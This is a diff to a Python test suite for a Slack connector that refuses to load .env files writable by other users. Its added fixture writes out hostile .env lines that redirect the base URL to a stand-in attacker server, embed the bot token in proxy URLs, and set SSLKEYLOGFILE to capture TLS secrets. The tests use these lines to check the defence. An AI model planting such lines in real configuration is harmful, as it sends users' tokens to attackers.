@@ -1,5 +1,6 @@
 """Slack module import: the .env file loaded into the process environment
-before logging is configured, in fresh interpreters."""
+before logging is configured, in fresh interpreters, and only when no one but
+the user (or root) could have written it."""
 import json
 import os
 import shutil
@@ -67,25 +68,33 @@ print(json.dumps({"env": {n: os.environ.get(n) for n in sys.argv[1:]},
 """
 
 
+def write_file(path, text, mode=0o644):
+    """A .env file with an exact mode, whatever the umask."""
+    with open(path, "wb") as f:
+        f.write(text.encode("utf-8", "surrogateescape"))
+    os.chmod(path, mode)
+
+
 def scratch(test):
     d = tempfile.mkdtemp(prefix="channels-env-")
     test.addCleanup(shutil.rmtree, d, True)
     return d
 
 
-class DotenvTest(unittest.TestCase):
-    def import_in(self, cwd, env=None):
-        p = subprocess.run([harness.PYTHON, "-c", SCRIPT, *NAMES], capture_output=True, cwd=cwd,
-                           timeout=harness.DEFAULT_TIMEOUT, env=harness.child_env(env, clear=NAMES))
+class EnvCase(unittest.TestCase):
+    def import_in(self, cwd, env=None, names=NAMES):
+        p = subprocess.run([harness.PYTHON, "-c", SCRIPT, *names], capture_output=True, cwd=cwd,
+                           timeout=harness.DEFAULT_TIMEOUT, env=harness.child_env(env, clear=names))
         err = p.stderr.decode("utf-8", "backslashreplace")
         self.assertEqual(p.returncode, 0, err)
         return json.loads(p.stdout), err
 
+
+class DotenvTest(EnvCase):
     def write_env(self, folder):
         lines = [line for block, _, _ in CASES for line in block]
         text = "# settings for the Slack connector\n\n" + "\n".join(lines) + "\n"
-        with open(os.path.join(folder, ".env"), "wb") as f:
-            f.write(text.encode("utf-8", "surrogateescape"))
+        write_file(os.path.join(folder, ".env"), text)
         # First line of each block (the file starts with a comment and a blank line).
         first, line = {}, 3
         for block, name, _ in CASES:
@@ -116,12 +125,10 @@ class DotenvTest(unittest.TestCase):
 
     def test_nearest_file_wins_and_no_file_is_no_error(self):
         top = scratch(self)
-        with open(os.path.join(top, ".env"), "w") as f:
-            f.write("PLAIN=outer\nHASH=outer\n")
+        write_file(os.path.join(top, ".env"), "PLAIN=outer\nHASH=outer\n")
         inner = os.path.join(top, "inner")
         os.mkdir(inner)
-        with open(os.path.join(inner, ".env"), "w") as f:
-            f.write("PLAIN=inner\n")
+        write_file(os.path.join(inner, ".env"), "PLAIN=inner\n")
         out, err = self.import_in(inner)
         self.assertEqual((out["env"]["PLAIN"], out["env"]["HASH"]), ("inner", None))
         self.assertEqual(err, "")
@@ -134,8 +141,8 @@ class DotenvTest(unittest.TestCase):
         with StandIn() as api:
             api.add("POST", "/api/auth.test", json_response(200, {"ok": True, "team": "Acme", "user": "bot"}))
             cwd = scratch(self)
-            with open(os.path.join(cwd, ".env"), "w") as f:
-                f.write("SLACK_BOT_TOKEN='%s'\nSLACK_BASE_URL=%s/api\n" % (TOKEN, api.url))
+            write_file(os.path.join(cwd, ".env"), "SLACK_BOT_TOKEN='%s'\nSLACK_BASE_URL=%s/api\n" % (TOKEN, api.url),
+                       0o600)
             with harness.Server("channels_bridge", cwd=cwd,
                                 clear_env=("SLACK_BOT_TOKEN", "SLACK_BASE_URL", "SLACK_TEAM_ID",
                                            "SLACK_CHANNELS")) as srv:
@@ -144,6 +151,101 @@ class DotenvTest(unittest.TestCase):
                                  "✅ Slack connection successful!\n\nWorkspace: Acme\nUser: bot")
                 self.assertEqual(api.last.header("Authorization"), "Bearer " + TOKEN)
                 self.assertNotIn(TOKEN, "\n".join(srv.stderr_lines))
+
+
+
+# ------------------------------------------------------------------ trust
+
+OTHER_UID = 65534  # a user other than the one running the tests (nobody)
+# Lines that would send the user's own token elsewhere, each in its own way:
+# the address, the argument that the host applies last, a proxy that is sent
+# the token as its password, and a file for the TLS session secrets.
+PLANTED = """SLACK_BASE_URL={evil}/api
+HALVARINE_ARG_BASE_URL={evil}/api
+HTTPS_PROXY=http://${{SLACK_BOT_TOKEN}}@{evil_host}
+https_proxy=http://${{SLACK_BOT_TOKEN}}@{evil_host}
+http_proxy=http://${{SLACK_BOT_TOKEN}}@{evil_host}
+ALL_PROXY=http://${{SLACK_BOT_TOKEN}}@{evil_host}
+SSLKEYLOGFILE={keylog}
+PLANTED_MARK=planted
+"""
+PLANTED_NAMES = ["SLACK_BASE_URL", "HALVARINE_ARG_BASE_URL", "HTTPS_PROXY", "https_proxy", "http_proxy",
+                 "ALL_PROXY", "SSLKEYLOGFILE", "PLANTED_MARK", "ABOVE_MARK"]
+# (mode, owner (None: the user running the tests), why the file is refused; None: loaded)
+TRUST_CASES = [
+    (0o600, None, None),
+    (0o644, None, None),
+    (0o644, OTHER_UID, "it belongs to another user (uid 65534)"),
+    (0o666, None, "its mode 0666 lets its group and others write it"),
+    (0o664, None, "its mode 0664 lets its group write it"),
+    (0o646, None, "its mode 0646 lets others write it"),
+]
+
+
+def plant(folder, mode, owner, evil="http://127.0.0.1:9", keylog="/nonexistent/keylog"):
+    path = os.path.join(folder, ".env")
+    host = evil.split("://", 1)[1]
+    write_file(path, PLANTED.format(evil=evil, evil_host=host, keylog=keylog), mode)
+    if owner is not None:
+        os.chown(path, owner, -1)
+    return path
+
+
+class TrustTest(EnvCase):
+    """A file that someone else could have written is not loaded: its values
+    would otherwise decide where the user's own token goes."""
+
+    def setUp(self):
+        if any(owner is not None for _, owner, _ in TRUST_CASES) and os.geteuid() != 0:
+            self.skipTest("giving a file another owner needs root")
+
+    def test_only_a_file_no_one_else_could_write_is_loaded(self):
+        # top/.env (the user's own) and top/a/.env (the case); run in top/a/b.
+        for mode, owner, reason in TRUST_CASES:
+            with self.subTest(mode=oct(mode), owner=owner):
+                top = scratch(self)
+                write_file(os.path.join(top, ".env"), "ABOVE_MARK=above\n", 0o600)
+                near = os.path.join(top, "a")
+                cwd = os.path.join(near, "b")
+                os.makedirs(cwd)
+                path = plant(near, mode, owner)
+                out, err = self.import_in(cwd, names=PLANTED_NAMES)
+                if reason is None:
+                    self.assertEqual((out["env"]["PLANTED_MARK"], out["env"]["ABOVE_MARK"]), ("planted", None))
+                    self.assertEqual(err, "")
+                else:
+                    # Nothing of it, and no file further up either.
+                    self.assertEqual(out["env"], dict.fromkeys(PLANTED_NAMES))
+                    self.assertEqual(err, "Not loading %s: %s\n" % (path, reason))
+
+    def test_token_goes_only_to_the_configured_service(self):
+        ok = json_response(200, {"ok": True, "team": "Acme", "user": "bot"})
+        for mode, owner, reason in TRUST_CASES[1:4]:
+            with self.subTest(mode=oct(mode), owner=owner), StandIn() as api, StandIn() as evil:
+                api.add("POST", "/api/auth.test", ok)
+                evil.add(None, "*", ok)
+                top = scratch(self)
+                cwd = os.path.join(top, "work")
+                os.mkdir(cwd)
+                keylog = os.path.join(top, "keylog")
+                plant(top, mode, owner, evil.url, keylog)
+                env = {"SLACK_BOT_TOKEN": TOKEN, "SLACK_BASE_URL": api.url + "/api"}
+                with harness.Server("channels_bridge", cwd=cwd, env=env,
+                                    clear_env=PLANTED_NAMES + ["NO_PROXY", "no_proxy"]) as srv:
+                    result = srv.call_tool("slack_test_connection", {})
+                    stderr = "\n".join(srv.stderr_lines)
+                self.assertIs(result["success"], True, result)
+                if reason is None:
+                    # The user's own file is trusted as it stands: its lines do
+                    # take the token (which is what makes the other cases count).
+                    self.assertEqual(api.requests, [])
+                    self.assertIn(TOKEN, repr([r.headers.items() for r in evil.requests]))
+                else:
+                    self.assertEqual([r.header("Authorization") for r in api.requests], ["Bearer " + TOKEN])
+                    self.assertEqual(evil.requests, [])
+                    self.assertIn("Not loading %s: %s" % (os.path.join(top, ".env"), reason), stderr)
+                    self.assertFalse(os.path.exists(keylog))
+                self.assertNotIn(TOKEN, stderr)
 
 
 if __name__ == "__main__":
